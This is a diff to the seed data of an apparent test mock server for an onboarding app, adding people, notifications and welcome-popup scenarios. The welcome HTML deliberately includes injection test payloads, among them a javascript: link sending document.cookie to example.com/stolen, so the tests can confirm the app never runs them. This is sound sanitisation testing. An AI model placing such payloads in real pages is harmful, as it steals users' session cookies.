@@ -209,7 +209,8 @@ export const PEOPLE: SeedPerson[] = [
     level: 3,
     total_point: 210,
     month_point: 320,
-    last_month_point: 250,
+    // Ties with Casey on last month's boards, as Riley and Sam tie on this month's.
+    last_month_point: 300,
   }),
   person({
     emp_id: 15,
@@ -270,6 +271,50 @@ export const PEOPLE: SeedPerson[] = [
     total_point: 30,
     month_point: 95,
     last_month_point: 60,
+  }),
+  person({
+    emp_id: 18,
+    emp_number: '100108',
+    emp_name: 'Parker Sloane',
+    emp_first_name: 'Parker',
+    emp_last_name: 'Sloane',
+    role: 'AGENT',
+    ...TAMPA,
+    // A project the directory has no name for: the user record carries no project_name.
+    project_number: 'P-5120',
+    project_name: '',
+    birthdate: '04/18',
+    tenure_date: '12/02/2024',
+    start_date: '12/02/2024',
+    manager_emp_number: '100002',
+    stage_id: 1,
+    current_credit: 90,
+    level: 1,
+    total_point: 20,
+    month_point: 150,
+    last_month_point: 120,
+  }),
+  person({
+    emp_id: 19,
+    emp_number: '100109',
+    // A record that reached the directory without a name: rankings send its row without emp_name.
+    emp_name: '',
+    emp_first_name: '',
+    emp_last_name: '',
+    emp_samaccount: '',
+    role: 'AGENT',
+    ...ORLANDO,
+    ...HARBOR,
+    birthdate: '08/08',
+    tenure_date: '01/05/2025',
+    start_date: '01/05/2025',
+    manager_emp_number: '100002',
+    stage_id: 1,
+    current_credit: 0,
+    level: 1,
+    total_point: 10,
+    month_point: 60,
+    last_month_point: 150,
   }),
 ];
 
@@ -711,11 +756,25 @@ export const HELPFUL_RESOURCES = [
 
 export const WELCOME_GREETING = {
   welcome_message:
-    '<h2>Welcome aboard!</h2><p>We are glad you are here. Vantiro walks with you from your first day to your first big win: missions, badges, your backpack of resources and a team that has your back.</p><p>Take a minute for the video on the next page.</p>',
+    '<h2>Welcome aboard!</h2>' +
+    '<p>We are glad you are here. Vantiro walks with you from your first day to your first big win: missions, badges, your backpack of resources and a team that has your back.</p>' +
+    '<p>Read <a href="https://example.com/vantiro/first-week">your first-week guide</a> or write to <a href="mailto:onboarding@vantiro.test">onboarding@vantiro.test</a>.</p>' +
+    // Links and script a welcome text must never run: a script address that mentions "http", an inline handler, a script element.
+    '<p><a href="javascript:window.location=\'http://example.com/stolen?c=\'+document.cookie">Open the team page</a></p>' +
+    "<p><span onclick=\"document.body.insertAdjacentHTML('beforeend', '<p>The welcome button was clicked.</p>')\">Say hello to the team</span></p>" +
+    '<script>document.body.insertAdjacentHTML("beforeend", "<p>The welcome script ran.</p>")</script>' +
+    '<p>Take a minute for the video on the next page.</p>',
   video_name: '/media/videos/welcome.mp4',
   video_title: 'Your journey starts here',
   video_description: 'A short hello from the people you will work with.',
 };
+
+/** The welcome video's length in seconds (`scripts/make-welcome-video.ts` writes the file). */
+export const WELCOME_VIDEO_SECONDS = 4;
+
+/** Addresses of welcome videos that cannot play: one answers 404, one serves bytes that are no video. */
+export const MISSING_VIDEO = '/media/videos/missing.mp4';
+export const BROKEN_VIDEO = '/media/videos/broken.mp4';
 
 export const TERMS_PAGE = {
   id: 1,
@@ -729,19 +788,27 @@ export const TERMS_PAGE = {
 
 export const LEVEL_UP_POINTS = 100;
 
-export const NOTIFICATION_TEMPLATES: { type: number; title: string; description: string }[] = [
+/** Every person's notifications, newest first; `unread` ones start unread. Pages of ten: 10, 10, 3. */
+export const NOTIFICATION_TEMPLATES: { type: number; title: string; description: string; unread?: true }[] = [
   {
     type: 81,
     title: 'New in your backpack',
     description: 'A new video is waiting in your backpack: "Coach Tips".',
+    unread: true,
   },
-  { type: 21, title: 'You got a badge!', description: 'Morgan awarded you the Customer Hero badge.' },
+  {
+    type: 21,
+    title: 'You got a badge!',
+    description: 'Morgan awarded you the Customer Hero badge.',
+    unread: true,
+  },
   {
     type: 101,
     title: 'New survey',
     description: 'Tell us how your first week went: the New Hire Pulse Check is open.',
+    unread: true,
   },
-  { type: 51, title: 'Happy birthday!', description: 'The whole team wishes you a great day.' },
+  { type: 51, title: 'Happy birthday!', description: 'The whole team wishes you a great day.', unread: true },
   {
     type: 111,
     title: 'Training scheduled',
@@ -753,9 +820,55 @@ export const NOTIFICATION_TEMPLATES: { type: number; title: string; description:
   { type: 81, title: 'New in your backpack', description: 'The Quality Scorecard has been updated.' },
   { type: 21, title: 'You got a badge!', description: 'Casey gifted you the Team Player badge.' },
   { type: 101, title: 'Survey reminder', description: 'The Classroom Feedback survey closes in two days.' },
-  { type: 111, title: 'Training update', description: 'Your nesting coach for next week is Taylor.' },
+  {
+    type: 111,
+    title: 'Training update',
+    description: 'Your nesting coach for next week is Taylor.',
+    unread: true,
+  },
   { type: 121, title: 'Task done', description: 'Your equipment request has been completed.' },
+  { type: 22, title: 'Points are in', description: 'Your points for the month are final: take a look.' },
+  {
+    type: 81,
+    title: 'New in your backpack',
+    description: 'A new document is in your backpack: "Systems Cheat Sheet".',
+    unread: true,
+  },
+  { type: 21, title: 'You got a badge!', description: 'Riley gave you the Quick Learner badge.' },
+  { type: 51, title: 'Birthday wishes', description: 'The Orlando team sent you birthday wishes.' },
+  { type: 52, title: 'One month with us!', description: 'You have been with us for a whole month.' },
+  { type: 101, title: 'New survey', description: 'The Tools Check survey is open for you.' },
+  { type: 111, title: 'Nesting starts soon', description: 'Nesting starts next week: bring your headset.' },
+  {
+    type: 121,
+    title: 'Mission reminder',
+    description: 'Two days left to shadow a top performer.',
+    unread: true,
+  },
+  {
+    type: 81,
+    title: 'New in your backpack',
+    description: 'The Product Tour video is waiting in your backpack.',
+  },
+  { type: 22, title: 'Your first month', description: 'Your first month-end summary is ready.' },
 ];
+
+/** How many of those a person is given, chosen through the test controls. */
+export const NOTIFICATION_SCENARIOS = ['default', 'exactly-twenty', 'nine', 'none'] as const;
+export type NotificationScenario = (typeof NOTIFICATION_SCENARIOS)[number];
+
+export const NOTIFICATION_COUNTS: Record<NotificationScenario, number> = {
+  default: NOTIFICATION_TEMPLATES.length,
+  // Two full pages: the end of page 2 asks for a third, which is empty.
+  'exactly-twenty': 20,
+  // One short page: paging ends at once.
+  nine: 9,
+  none: 0,
+};
+
+export function isNotificationScenario(name: unknown): name is NotificationScenario {
+  return typeof name === 'string' && (NOTIFICATION_SCENARIOS as readonly string[]).includes(name);
+}
 
 // ---- Avatar catalogue: type ids are the app's item types (1-4, 6-13). ----
 
@@ -857,12 +970,39 @@ export const EVENT_SCENARIOS = [
   'confidence-only',
   'nothing-due',
   'popups-due',
+  'all-due',
+  'month-end-only',
   'first-login',
+  'first-login-no-welcome',
+  'first-login-no-video',
+  'first-login-video-missing',
+  'first-login-video-broken',
 ] as const;
 export type EventScenario = (typeof EVENT_SCENARIOS)[number];
 
 export function isEventScenario(name: unknown): name is EventScenario {
   return typeof name === 'string' && (EVENT_SCENARIOS as readonly string[]).includes(name);
+}
+
+/** The scenarios of a first sign-in: each one greets with the welcome popup, some with a welcome that fails. */
+export function isFirstLogin(scenario: EventScenario): boolean {
+  return scenario.startsWith('first-login');
+}
+
+/** What `/welcome-greeting/view/1` answers a person on this scenario: null is a 404. */
+export function welcomeFor(scenario: EventScenario): typeof WELCOME_GREETING | null {
+  switch (scenario) {
+    case 'first-login-no-welcome':
+      return null;
+    case 'first-login-no-video':
+      return { ...WELCOME_GREETING, video_name: '' };
+    case 'first-login-video-missing':
+      return { ...WELCOME_GREETING, video_name: MISSING_VIDEO };
+    case 'first-login-video-broken':
+      return { ...WELCOME_GREETING, video_name: BROKEN_VIDEO };
+    default:
+      return WELCOME_GREETING;
+  }
 }
 
 /** Which missions a person is handed, chosen per person through the test controls. */
@@ -888,28 +1028,32 @@ export type PersonEvents = {
    * whatever day the client's clock says it is.
    */
   summary_due: boolean;
+  /** The month the person last acknowledged ("1"–"12"); the statistics send it back as `month_name`. */
+  acked_month: string | null;
 };
 
 /** The event flags of a scenario for one person. */
 export function eventsFor(scenario: EventScenario, p: SeedPerson): PersonEvents {
+  const quiet = scenario === 'nothing-due' || scenario === 'month-end-only';
   const events: PersonEvents = {
     is_birthday: false,
     is_anniversary: false,
     anniversary_type: 0,
-    is_mood: scenario !== 'confidence-only' && scenario !== 'nothing-due',
-    is_confident: scenario !== 'mood-only' && scenario !== 'nothing-due',
+    is_mood: scenario !== 'confidence-only' && !quiet,
+    is_confident: scenario !== 'mood-only' && !quiet,
     is_level_up: false,
     show_stage_popup: {},
-    summary_due: false,
+    summary_due: scenario === 'month-end-only',
+    acked_month: null,
   };
-  if (scenario !== 'popups-due') return events;
+  if (scenario !== 'popups-due' && scenario !== 'all-due') return events;
   const finished = STAGES[Math.max(0, p.stage_id - 2)];
   return {
     ...events,
     is_birthday: true,
     is_anniversary: true,
-    // Two months on the job.
-    anniversary_type: 56,
+    // popups-due: two months on the job; all-due: whole years (the test controls may name another type).
+    anniversary_type: scenario === 'popups-due' ? 56 : 52,
     is_level_up: true,
     show_stage_popup: { stage_id: finished.id, title: finished.title },
     summary_due: true,
